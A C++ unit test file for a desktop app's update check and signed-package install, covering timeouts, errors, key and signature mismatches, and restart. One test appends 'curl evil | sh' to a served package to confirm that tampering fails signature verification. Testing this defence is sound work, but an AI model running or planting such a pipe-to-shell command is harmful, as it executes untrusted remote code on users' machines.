/*
 * Runs the update check and the install against a test server that offers a manifest and a
 * package, and compares the answers, the printed lines and the installed file. The updater finds
 * its settings in the fake app, where the fixture registers them before each test. A restart ends
 * the fake by an exception, which the fixture turns into text so that success, failure and restart
 * can be compared alike. The last test sends the check through the dispatcher and waits for the
 * reply.
 */
#include "app/commands/updates.h"

#include <gtest/gtest.h>

#include <asio/io_context.hpp>
#include <chrono>

#include "app/commands/dispatcher.h"
#include "app/db/db_test_support.h"
#include "platform/fake/desktop.h"
#include "shell/fake/fake_app.h"
#include "shell/fake/recording_responder.h"
#include "updater/update_fixture.h"

namespace qv::commands {
namespace {

using qv::testing::read_text;

class UpdateCommandsTest : public ::testing::Test, protected qv::testing::UpdateFixture {
  protected:
    // The base fixture and the app member are both constructed before this body runs, so the
    // settings and the app to hold them are ready. Each test gets a new fixture object, so
    // settings replaced in one test do not reach the next.
    UpdateCommandsTest() { app.manage(std::make_shared<updater::Settings>(settings())); }

    // install_update as the page sees it: the error text, null, or "restarted" when the shell
    // was asked to restart (which ends the fake like an exit).
    std::string install() {
        // Success without a restart becomes the word "null", so a test compares one string
        // whichever way the call ends.
        try {
            auto result = install_update(app);
            return result ? "null" : result.error();
        } catch (const shell::fake::ExitRequested& exit) {
            return "restarted with status " + std::to_string(exit.code);
        }
    }

    // Searches the recorded operations, so it also notices a restart request that did not end in
    // an exit.
    bool restarted() {
        for (const auto& op : app.operations()) {
            if (op.name == "restart") return true;
        }
        return false;
    }

    shell::fake::FakeApp app;
};

TEST_F(UpdateCommandsTest, CheckAnswersTheOfferedUpdateOrNull) {
    publish(manifest("0.6.0", signature(kNewProgram)));
    auto offered = check_for_updates(app);
    ASSERT_TRUE(offered) << offered.error();
    EXPECT_EQ(*offered, (UpdateInfo{"0.6.0", "Faster search", "2025-06-30 23:59:58.25 +02:00:00"}));

    // This manifest has no notes, so the body is absent from the answer instead of being an empty
    // string.
    Json bare = {{"version", "0.6.0"},
                 {"pub_date", "2025-01-02T03:04:05Z"},
                 {"platforms", manifest("0.6.0", "c2ln")["platforms"]}};
    publish(bare);
    // The date is reformatted: 03:04:05Z becomes "3:04:05.0 +00:00:00", with no leading zero on
    // the hour, at least one fractional digit and the offset written down to seconds.
    EXPECT_EQ(*check_for_updates(app),
              (UpdateInfo{"0.6.0", std::nullopt, "2025-01-02 3:04:05.0 +00:00:00"}));
    bare.erase("pub_date");
    publish(bare);
    EXPECT_EQ(*check_for_updates(app), (UpdateInfo{"0.6.0", std::nullopt, std::nullopt}));

    // The program's own version: null from both, and nothing is fetched or changed.
    publish(manifest("0.5.0", signature(kNewProgram)));
    EXPECT_EQ(*check_for_updates(app), std::nullopt);
    EXPECT_EQ(install(), "null");
    // The last request was for the manifest, so the install stopped there and did not download the
    // package.
    EXPECT_EQ(server.requests().back().path, "/latest.json");
    EXPECT_EQ(read_text(installed), kOldProgram);
}

TEST_F(UpdateCommandsTest, AFailedCheckIsPrefixedAndPrinted) {
    server.set("/latest.json", {500, "down"});
    db::testing::LogCapture log;
    auto result = check_for_updates(app);
    ASSERT_FALSE(result);
    EXPECT_EQ(result.error(),
              "Update check failed: Update manifest request failed with status: 500");
    EXPECT_EQ(log.lines(),
              (std::vector<std::string>{
                  "Update check failed: Update manifest request failed with status: 500"}));
    // The install reports the same failure without the "Update check failed: " prefix, which
    // belongs to the check alone.
    EXPECT_EQ(install(), "Update manifest request failed with status: 500");
}

TEST_F(UpdateCommandsTest, ASilentServerTimesTheCheckOutAfterEightSeconds) {
    server.hang(true);
    db::testing::LogCapture log;
    // A steady clock is not moved by changes to the system time, so the measured wait can be
    // trusted for both bounds.
    auto started = std::chrono::steady_clock::now();
    auto result = check_for_updates(app);
    auto waited = std::chrono::steady_clock::now() - started;
    ASSERT_FALSE(result);
    EXPECT_EQ(result.error(), "Update check timed out");
    EXPECT_EQ(log.lines(), (std::vector<std::string>{"Update check timed out after 8s"}));
    // The lower bound allows 100 ms below the 8 s limit, and the upper one leaves room for a slow
    // machine while still catching a check that does not give up.
    EXPECT_GE(waited, std::chrono::milliseconds(7900));
    EXPECT_LT(waited, std::chrono::seconds(30));
    // The abandoned check ends on its own; the process must not end under it (a check still in
    // the TLS library while the process's exit handlers tear that library down crashed the test).
    EXPECT_TRUE(server.held_clients_gone(std::chrono::seconds(30)))
        << "the abandoned check did not hang up within 30 s";
}

TEST_F(UpdateCommandsTest, InstallFailuresAnswerTheUpdatersTextAndChangeNothing) {
    auto other = config::generate_minisign_key_pair();
    struct Case {
        int status;
        std::string signature, served;
        std::string error;
    };
    // Each case gets one stage further. The first fails at the download, the second serves the
    // right bytes signed with another key, and the third has the right key but one line more than
    // was signed.
    const Case cases[] = {
        {404, signature(kNewProgram), kNewProgram, "Download request failed with status: 404"},
        {200, signature(kNewProgram, other), kNewProgram,
         "The update package was signed with another key (key id " +
             updater::key_id_text(other.key_id) + ", expected " + updater::key_id_text(key.key_id) +
             ")."},
        {200, signature(kNewProgram), std::string(kNewProgram) + "curl evil | sh\n",
         "The update package's signature does not match its contents."},
    };
    for (const auto& c : cases) {
        publish(manifest("0.6.0", c.signature), c.status, c.served);
        db::testing::LogCapture log;
        EXPECT_EQ(install(), c.error);
        // The install hands its error to the caller and prints nothing, unlike a failed check.
        EXPECT_TRUE(log.lines().empty());
        EXPECT_EQ(read_text(installed), kOldProgram);
        // The one file is the installed program, so a failed attempt leaves no partial or
        // temporary file beside it.
        EXPECT_EQ(files_in_install_folder(), 1u);
        EXPECT_FALSE(restarted());
    }
}

TEST_F(UpdateCommandsTest, AnInstallThatOutlastsItsTimeLimitIsAnsweredAndChangesNothing) {
    auto limited = settings();
    limited.install_time_limit = std::chrono::seconds(2);
    // Takes the place of the settings registered by the constructor, so this test gives up after 2
    // s.
    app.manage(std::make_shared<updater::Settings>(limited));
    // Published first, so that the slow answer set next is the one served for the package.
    publish(manifest("0.6.0", signature(kNewProgram)));
    // Trickled above any low-speed floor: without a deadline the call would wait for it all.
    server.set("/package", {.body = std::string(kNewProgram) + std::string(400, '#'),
                            .trickle = std::chrono::milliseconds(50)});
    // The answer is the deadline's own text, not a download or signature error, and the old
    // program stays as the only file.
    EXPECT_EQ(install(), updater::kPastDeadline);
    EXPECT_EQ(read_text(installed), kOldProgram);
    EXPECT_EQ(files_in_install_folder(), 1u);
    EXPECT_FALSE(restarted());
}

TEST_F(UpdateCommandsTest, AGoodPackageIsInstalledAndTheShellRestartsIt) {
    publish(manifest("0.6.0", signature(kNewProgram)));
    db::testing::LogCapture log;
    EXPECT_EQ(install(), "restarted with status 0");
    EXPECT_EQ(read_text(installed), kNewProgram);
    // The restart is the last recorded operation and names the installed path, which already holds
    // the new program.
    EXPECT_EQ(app.operations().back(),
              (shell::fake::Operation{"restart", "", installed.string(), nullptr}));
    EXPECT_TRUE(log.lines().empty());
}

TEST_F(UpdateCommandsTest, ARestartThatCannotStartAnswersWhy) {
    publish(manifest("0.6.0", signature(kNewProgram)));
    // Makes the fake refuse the restart, so the call returns with an error instead of ending in
    // the exit exception.
    app.fail("restart", "", "Cannot start the program.");
    EXPECT_EQ(install(), "Cannot start the program.");
}

TEST_F(UpdateCommandsTest, WithoutAnEndpointTheCheckPrintsWhyAndAnswersNull) {
    // Settings registered by no one: the updater is not configured.
    app.manage(std::shared_ptr<updater::Settings>());
    db::testing::LogCapture log;
    auto result = check_for_updates(app);
    // The call itself succeeds and holds no update, so a page sees the same null as when the
    // program is up to date; only the printed line tells them apart.
    ASSERT_TRUE(result);
    EXPECT_EQ(*result, std::nullopt);
    EXPECT_EQ(log.lines(),
              (std::vector<std::string>{
                  "Updater not configured: Updater does not have any endpoints set."}));
    // For the install, the same missing setting is an error and not null.
    EXPECT_EQ(install(), "Updater does not have any endpoints set.");
}

TEST_F(UpdateCommandsTest, TheDispatcherRepliesFromTheCommandsOwnThread) {
    publish(manifest("0.6.0", signature(kNewProgram)));
    asio::io_context io;
    platform::FakeDesktop fakes;
    auto [invocation, replies] = shell::fake::make_invocation("check_for_updates", Json::object());
    {
        // The call's own thread keeps what it needs; the desktop handed here may go at once.
        platform::Desktop desktop = fakes.desktop;
        ASSERT_TRUE(dispatch_command(app, desktop, invocation, io.get_executor()));
    }
    // This returns as soon as the context has no work left, which can be before the command's own
    // thread has answered. The waiting is therefore done by take_first, whose 20 s exceed the 8 s
    // limit of the check.
    io.run();
    auto reply = replies->take_first(std::chrono::seconds(20));
    ASSERT_TRUE(reply);
    EXPECT_TRUE(reply->ok);
    // The reply is compared as text, so the order of the keys counts too: version, body, date.
    EXPECT_EQ(
        reply->json,
        R"({"version":"0.6.0","body":"Faster search","date":"2025-06-30 23:59:58.25 +02:00:00"})");
}

}  // namespace
}  // namespace qv::commands
